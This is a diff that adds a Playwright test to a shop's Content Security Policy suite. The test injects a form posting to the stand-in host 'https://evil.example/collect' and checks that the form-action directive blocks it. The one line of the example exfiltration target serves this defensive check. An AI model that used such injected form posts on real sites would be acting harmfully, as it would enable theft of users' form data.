@@ -66,6 +66,26 @@ test('the shop runs under its policy with no violation, and the approved page sc
   expect(await page.evaluate(() => document.documentElement.dataset.unlisted)).toBeUndefined()
 })
 
+test('a form posts to the payment providers\' pages, never to another host', async ({ page }) => {
+  const violations = await watchPolicyViolations(page)
+  const posted: string[] = []
+  await page.route('https://evil.example/**', (route) => {
+    posted.push(route.request().url())
+    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>preso</p>' })
+  })
+  await page.goto('/')
+  await expect(page.getByRole('link', { name: 'Brisa Shop', exact: true })).toBeVisible()
+  await page.evaluate(() => {
+    const form = document.createElement('form')
+    form.method = 'post'
+    form.action = 'https://evil.example/collect'
+    document.body.append(form)
+    form.submit()
+  })
+  await expect.poll(() => violations.map((v) => v.directive)).toContain('form-action')
+  expect(posted).toEqual([])
+})
+
 test('a changed page script under an approved page is not run', async ({ page, request }) => {
   const body = await scriptPage(request)
   const approved = body.data.category.metaData.category_advanced
